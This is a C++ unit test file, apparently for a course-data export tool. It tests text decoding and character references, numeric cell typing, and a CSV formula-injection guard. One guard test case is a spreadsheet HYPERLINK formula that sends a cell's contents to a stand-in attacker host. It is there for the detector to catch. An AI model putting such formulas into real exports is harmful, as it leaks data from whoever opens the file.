// The text an export shows for a harvest's bytes, and the CSV form's formula
// guard: one table of cases each.
#include "export/export_cells.h"

#include <gtest/gtest.h>

#include <array>
#include <string_view>

#include "export/character_references.h"
#include "export/text_decoder.h"

namespace zelkor::exporting {
namespace {

TEST(ExportText, DecodesBytesAndReferences) {
  struct Case {
    std::string_view Bytes, Text, Why;
  };
  static constexpr std::array kCases = {
      Case{"Zo\xc3\xab Hall", "Zo\xc3\xab Hall", "valid UTF-8 stays as it is"},
      Case{"O\x92Neil", "O\xe2\x80\x99Neil", "0x92 is Windows-1252's right quote, not a C1 control"},
      Case{"Jos\xe9", "Jos\xc3\xa9", "0xE9 is e acute"},
      Case{"Jos\xe9 in Zo\xc3\xab Hall", "Jos\xc3\xa9 in Zo\xc3\xab Hall",
           "each character read as it can be"},
      Case{"Wait\x85", "Wait\xe2\x80\xa6", "a stray C1 byte is its Windows-1252 character"},
      Case{"x\x81y", "x\xef\xbf\xbdy", "a byte Windows-1252 lacks is U+FFFD"},
      Case{"\xc3", "\xc3\x83", "a UTF-8 lead byte alone is Windows-1252"},
      Case{std::string_view("a\0b", 3),
           "a\xef\xbf\xbd"
           "b",
           "no cell holds a zero"},
      Case{"Arts &amp; Sciences", "Arts & Sciences", "named reference"},
      Case{"O&#39;Neil", "O'Neil", "decimal reference"},
      Case{"O&#8217;Neil", "O\xe2\x80\x99Neil", "decimal reference past ASCII"},
      Case{"O&#x2019;Neil", "O\xe2\x80\x99Neil", "hexadecimal reference"},
      Case{"O&#146;Neil", "O\xe2\x80\x99Neil", "a reference to 146 means Windows-1252's 0x92"},
      Case{"Caf&eacute;", "Caf\xc3\xa9", "a named one past ASCII"},
      Case{"&#0;&#xD800;&#x110000;", "\xef\xbf\xbd\xef\xbf\xbd\xef\xbf\xbd", "references to no character"},
      Case{"&foo; &ampx; &#; &#x;", "&foo; &ampx; &#; &#x;", "unknown or empty references kept as written"},
      Case{"AT&T &amp &#39", "AT&T &amp &#39", "no closing semicolon: kept"},
      Case{"&amp;lt;", "&lt;", "one pass only"},
      Case{"Jos&eacute; M\xfcller", "Jos\xc3\xa9 M\xc3\xbcller", "bytes and references together"},
      Case{"&#99999999999999999999;", "\xef\xbf\xbd", "a huge number does not wrap"},
  };
  CellMaker Maker;
  for (const auto& [Bytes, Text, Why] : kCases) EXPECT_EQ(Maker.Text(Bytes), Text) << Why;
}

TEST(ExportText, ReadsAnEncodingItIsTold) {
  TextDecoder Latin2("ISO-8859-2");
  // 0xB9 is s caron in ISO-8859-2, a superscript one in Windows-1252.
  EXPECT_EQ(Latin2.Decode("\xb9koda"), "\xc5\xa1koda");
  // Told the encoding, UTF-8 is no longer guessed: the two bytes are two characters.
  EXPECT_EQ(Latin2.Decode("\xc3\xab"), "\xc4\x82\xc5\xa4");
  TextDecoder Utf8("UTF-8");
  EXPECT_EQ(Utf8.Decode("ok\xe9."), "ok\xef\xbf\xbd.");
  EXPECT_THROW(TextDecoder("NO-SUCH-CODE"), UnknownEncoding);
}

TEST(ExportText, GuardsWhatASpreadsheetWouldRun) {
  struct Case {
    std::string_view Text;
    bool Formula;
  };
  static constexpr std::array kCases = {
      Case{"=HYPERLINK(\"http://attacker.invalid/?\"&A1,\"Click\")", true},
      Case{"+1", true},
      Case{"-TBA", true},
      Case{"@SUM(A1)", true},
      Case{"\tx", true},
      Case{"\rx", true},
      Case{"", false},
      Case{"A=B", false},
      Case{" =1", false},
      Case{"'quoted", false},
      Case{"MWF 8:45-10:50", false},
  };
  for (const auto& [Text, Formula] : kCases) EXPECT_EQ(LooksLikeFormula(Text), Formula) << Text;
}

TEST(ExportCells, CountsAreNumbersWhereTheyAreDigits) {
  harvest::HarvestRow Row;
  Row[0] = "ENGL 1010";
  Row[10] = "001";   // classsection: text, its zeros kept
  Row[11] = "2004";  // year
  Row[14] = "0042";  // students
  CellMaker Maker;
  CellRow Cells;
  Maker.Make(Row, Cells);
  EXPECT_EQ(Cells[10].Type, Cell::Kind::Text);
  EXPECT_EQ(Cells[10].Text, "001");
  EXPECT_EQ(Cells[11].Type, Cell::Kind::Number);
  EXPECT_EQ(Cells[11].Number, 2004);
  EXPECT_EQ(Cells[14].Number, 42);
  EXPECT_EQ(Cells[14].Text, "42");

  struct Case {
    std::string_view Students;
    Cell::Kind Type;
  };
  static constexpr std::array kCases = {
      Case{"", Cell::Kind::Empty},
      Case{" 12", Cell::Kind::Text},
      Case{"12 students", Cell::Kind::Text},
      Case{"-3", Cell::Kind::Text},
      Case{"1234567890123456", Cell::Kind::Text},  // more digits than a double keeps
      Case{"0", Cell::Kind::Number},
  };
  for (const auto& [Students, Type] : kCases) {
    Row[14] = Students;
    Maker.Make(Row, Cells);
    EXPECT_EQ(Cells[14].Type, Type) << Students;
  }
}

}  // namespace
}  // namespace zelkor::exporting
